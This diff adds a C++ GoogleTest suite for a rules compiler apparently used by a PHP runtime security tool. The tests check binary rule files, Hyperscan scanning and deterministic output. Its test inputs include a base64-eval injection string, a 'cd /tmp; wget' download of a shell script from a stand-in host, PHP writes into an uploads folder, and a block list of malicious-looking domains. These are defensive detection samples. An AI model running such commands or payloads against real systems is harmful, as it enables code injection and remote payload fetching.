@@ -1,0 +1,214 @@
+// The files the real program writes, read back record by record and scanned in place.
+#include <gtest/gtest.h>
+
+#include <algorithm>
+
+#include "rules_v2_reader.h"
+#include "sigforge/bin_writer.h"
+#include "sigforge/rules_v2_layout.h"
+#include "test_support.h"
+
+namespace sigforge::testing {
+namespace {
+
+// Compiles a fixture directory with the real program into `dir`/out.rules.v2.
+std::string Compile(const TempDir& dir, const std::string& fixture) {
+    const std::string out = dir / "out.rules.v2";
+    const RunResult r = RunProgram({out, Fixture(fixture)}, dir.path());
+    EXPECT_EQ(r.status, 0) << r.err;
+    return out;
+}
+
+class EveryFixture : public ::testing::TestWithParam<const char*> {};
+
+TEST_P(EveryFixture, FileMeetsEveryInvariant) {
+    TempDir dir;
+    const RulesV2File file(Compile(dir, GetParam()));
+    EXPECT_EQ(file.problems(), std::vector<std::string>{});
+    // Every image can be scanned in place, and reports only bits below E or extra-index bits.
+    for (uint64_t image : file.images) {
+        for (const char* input : {"", "abc", "/tmp/x.php", "base64_decode($x)", "evil.example.com"}) {
+            for (unsigned id : file.Scan(image, input)) {
+                EXPECT_LT(id, static_cast<unsigned>(file.extra) + file.extra_indexes.size()) << input;
+            }
+        }
+    }
+}
+
+INSTANTIATE_TEST_SUITE_P(Fixtures, EveryFixture,
+                         ::testing::Values("sample", "empty", "list_files", "missing_lists",
+                                           "function_messages", "rule_messages", "false_positives",
+                                           "prefilter", "letters"));
+
+int ArgumentBit(const RuleView& rule) { return static_cast<int>(*rule.bits.rbegin()); }
+
+TEST(RulesFile, SampleRulesMatchTheirInputs) {
+    TempDir dir;
+    const RulesV2File file(Compile(dir, "sample"));
+    ASSERT_EQ(file.problems(), std::vector<std::string>{});
+    EXPECT_EQ(file.id, 2024061201);
+    const FunctionView* eval = file.Function("eval");
+    const FunctionView* system = file.Function("system");
+    const FunctionView* fopen = file.Function("fopen");
+    ASSERT_TRUE(eval && system && fopen);
+    EXPECT_EQ(eval->letter, 'e');
+    EXPECT_EQ(file.fopen, fopen->offset);
+    EXPECT_EQ(std::count(file.listed_functions.begin(), file.listed_functions.end(), fopen->offset), 0);
+    EXPECT_TRUE(IsNone(file.rinit));  // no rule checked before execution
+
+    const RuleView* r1001 = file.Rule(1001);
+    ASSERT_TRUE(r1001);
+    EXPECT_EQ(r1001->action, RULES_V2_ACTION_BLOCK);
+    EXPECT_EQ(r1001->level, 2);
+    EXPECT_EQ(r1001->description, "Eval of a base64-decoded request value");
+    ASSERT_TRUE(file.groups.count(r1001->group));
+    EXPECT_EQ(file.groups.at(r1001->group).name, "Code injection");
+    EXPECT_EQ(file.groups.at(r1001->group).enabled, 1);
+
+    const unsigned eval_arg = static_cast<unsigned>(ArgumentBit(*r1001));
+    EXPECT_EQ(file.Scan(eval->args, "echo base64_decode ($_POST['x']);"), (std::set<unsigned>{eval_arg}));
+    EXPECT_EQ(file.Scan(eval->args, "echo 'hello';"), (std::set<unsigned>{}));
+    const unsigned system_arg = static_cast<unsigned>(ArgumentBit(*file.Rule(1002)));
+    EXPECT_EQ(file.Scan(system->args, "cd /tmp; wget http://x.test/a.sh"), (std::set<unsigned>{system_arg}));
+    EXPECT_EQ(file.Scan(system->args, "ls -la"), (std::set<unsigned>{}));
+    // Writing PHP code into uploads: the first-argument database of fopen.
+    const unsigned upload = static_cast<unsigned>(ArgumentBit(*file.Rule(1003)));
+    EXPECT_EQ(file.Scan(fopen->op_name, "/var/www/wp-content/uploads/2024/x.php"), (std::set<unsigned>{upload}));
+    // The black-list image holds both host patterns.
+    ASSERT_FALSE(IsNone(file.black_hs));
+    EXPECT_EQ(file.Scan(file.black_hs, "evil.example.com"), (std::set<unsigned>{RULES_V2_BIT_BLACK_LIST}));
+    EXPECT_EQ(file.Scan(file.black_hs, "notevil.example.com"), (std::set<unsigned>{}));
+    EXPECT_EQ(file.Scan(file.black_hs, "www.bad-domain.test"), (std::set<unsigned>{RULES_V2_BIT_BLACK_LIST}));
+}
+
+TEST(RulesFile, PrefilteredExpressionsConfirmWhereTheyCanMatch) {
+    TempDir dir;
+    const RulesV2File file(Compile(dir, "prefilter"));
+    ASSERT_EQ(file.problems(), std::vector<std::string>{});
+    const unsigned e = static_cast<unsigned>(file.extra);
+    auto extra_for = [&](int target) {
+        for (size_t k = 0; k < file.extra_indexes.size(); ++k) {
+            if (file.extra_indexes[k].target == target) return k;
+        }
+        ADD_FAILURE() << "no extra index for bit " << target;
+        return size_t{0};
+    };
+    const FunctionView* fopen = file.Function("fopen");
+    const FunctionView* put = file.Function("file_put_contents");
+    ASSERT_TRUE(fopen && put);
+
+    // Argument: the module confirms anchored at 0, yet the match lies further on.
+    const size_t arg = extra_for(ArgumentBit(*file.Rule(1)));
+    EXPECT_EQ(file.Scan(fopen->args, "xx abc-abc yy"), (std::set<unsigned>{e + static_cast<unsigned>(arg)}));
+    EXPECT_TRUE(file.Confirm(arg, "xx abc-abc yy"));
+    EXPECT_FALSE(file.Confirm(arg, "xx abc-abd yy"));
+
+    // Script path, through the second function's database.
+    const size_t script = extra_for(ArgumentBit(*file.Rule(2)));
+    EXPECT_EQ(file.Scan(put->script, "/srv/www/www/index.php"), (std::set<unsigned>{e + static_cast<unsigned>(script)}));
+    EXPECT_TRUE(file.Confirm(script, "/srv/www/www/index.php"));
+    EXPECT_FALSE(file.Confirm(script, "/srv/www/web/index.php"));
+
+    // Exclude list: the extra index targets bit 7.
+    const size_t exclude = extra_for(RULES_V2_BIT_EXCLUDE_LIST_ARGS);
+    ASSERT_FALSE(IsNone(file.exclude_hs));
+    EXPECT_EQ(file.Scan(file.exclude_hs, "/home/u/cache/cache/x"), (std::set<unsigned>{e + static_cast<unsigned>(exclude)}));
+    EXPECT_TRUE(file.Confirm(exclude, "/home/u/cache/cache/x"));
+    EXPECT_FALSE(file.Confirm(exclude, "/home/u/cache/other/x"));
+
+    // Dot-all on both sides: a line feed where the dot stands.
+    const size_t dotall = extra_for(ArgumentBit(*file.Rule(5)));
+    EXPECT_TRUE(file.Confirm(dotall, "say z\nyz"));
+
+    // The call trace stays anchored at its start.
+    size_t trace = file.extra_indexes.size();
+    for (size_t k = 0; k < file.extra_indexes.size(); ++k) {
+        if (k != arg && k != script && k != exclude && k != dotall) trace = k;
+    }
+    ASSERT_LT(trace, file.extra_indexes.size());
+    EXPECT_TRUE(file.Confirm(trace, "aba"));
+    EXPECT_FALSE(file.Confirm(trace, "xaba"));
+    EXPECT_EQ(file.Scan(fopen->detect, "aba"), (std::set<unsigned>{e + static_cast<unsigned>(trace)}));
+}
+
+TEST(RulesFile, EmptySourcesGiveHeaderBitSetLetterTableAndLists) {
+    TempDir dir;
+    const RulesV2File file(Compile(dir, "empty"));
+    EXPECT_EQ(file.problems(), std::vector<std::string>{});
+    EXPECT_EQ(file.extra, 16);
+    EXPECT_EQ(file.words, 1);
+    EXPECT_EQ(file.initial_bits, (std::set<unsigned>{1, 8, 9, 12}));
+    EXPECT_EQ(file.letter_table, std::vector<uint8_t>(26, 255));
+    EXPECT_TRUE(file.listed_functions.empty());
+    EXPECT_TRUE(file.images.empty());
+    EXPECT_TRUE(file.extra_indexes.empty());
+    EXPECT_TRUE(IsNone(file.rinit));
+    EXPECT_TRUE(IsNone(file.fopen));
+}
+
+TEST(RulesFile, RinitAndFopenStandOnlyInTheirOwnFields) {
+    hs::InstallAlignedDatabaseAllocator();
+    YamlRulesFile sources;
+    ASSERT_FALSE(YamlRulesFileDecode(R"(
+preffix: [{f: fopen}, {r: rinit}, {e: eval}]
+rules:
+  - rule: {id: 1, description: same, detection: f, target: before_execution_negative, script_ext: x.php}
+  - rule: {id: 2, description: same, detection: r}
+  - rule: {id: 3, detection: e}
+)", sources));
+    const auto db = NewRulesDatabase(sources, "/nonexistent");
+    TempDir dir;
+    const auto [written, error] = GenBin(*db, dir / "r.v2");
+    ASSERT_FALSE(error);
+    const RulesV2File file(dir / "r.v2");
+    EXPECT_EQ(file.problems(), std::vector<std::string>{});
+    ASSERT_FALSE(IsNone(file.rinit));
+    ASSERT_FALSE(IsNone(file.fopen));
+    // A hooked PHP function that happens to be named "rinit" is an ordinary function.
+    std::vector<std::string> listed;
+    for (uint64_t off : file.listed_functions) listed.push_back(file.functions.at(off).name);
+    EXPECT_EQ(listed, (std::vector<std::string>{"eval", "rinit"}));
+    EXPECT_EQ(file.functions.at(file.rinit).letter, 0);
+    EXPECT_EQ(file.functions.at(file.rinit).rules.size(), 1u);
+    EXPECT_EQ(file.Rule(3)->description, "");
+    EXPECT_EQ(file.Rule(1)->description, "same");
+    EXPECT_EQ(written, ReadFile(dir / "r.v2").size());
+}
+
+TEST(RulesFile, AnImageWithoutBytesIsLeftOutOfTheList) {
+    hs::InstallAlignedDatabaseAllocator();
+    YamlRulesFile sources;
+    ASSERT_FALSE(YamlRulesFileDecode("preffix: [{a: fopen}]\nrules:\n  - rule: {id: 1, detection: ax}\n", sources));
+    auto db = NewRulesDatabase(sources, "/nonexistent");
+    ASSERT_EQ(db->HS.size(), 1u);
+    RulesDatabaseHS empty;  // a database whose size could not be read
+    empty.Id = 99;
+    db->HS.insert(db->HS.begin(), &empty);
+    TempDir dir;
+    ASSERT_FALSE(GenBin(*db, dir / "r.v2").second);
+    const RulesV2File file(dir / "r.v2");
+    EXPECT_EQ(file.problems(), std::vector<std::string>{});
+    EXPECT_EQ(file.images.size(), 1u);
+    EXPECT_EQ(file.images.front(), file.Function("fopen")->detect);
+    db->HS.erase(db->HS.begin());
+}
+
+TEST(RulesFile, TwoRunsOnTheSameSourcesGiveTheSameFile) {
+    TempDir one, two;
+    const std::string a = ReadFile(Compile(one, "sample"));
+    const std::string b = ReadFile(Compile(two, "sample"));
+    ASSERT_EQ(a.size(), b.size());
+    // Hyperscan's own image bytes may differ between runs; everything else may not.
+    const RulesV2File file(one / "out.rules.v2");
+    std::string a_masked = a, b_masked = b;
+    for (uint64_t image : file.images) {
+        size_t size = 0;
+        hs_database_size(reinterpret_cast<const hs_database_t*>(a.data() + image), &size);
+        std::fill_n(a_masked.begin() + static_cast<long>(image), size, '\0');
+        std::fill_n(b_masked.begin() + static_cast<long>(image), size, '\0');
+    }
+    EXPECT_TRUE(a_masked == b_masked);
+}
+
+}  // namespace
+}  // namespace sigforge::testing
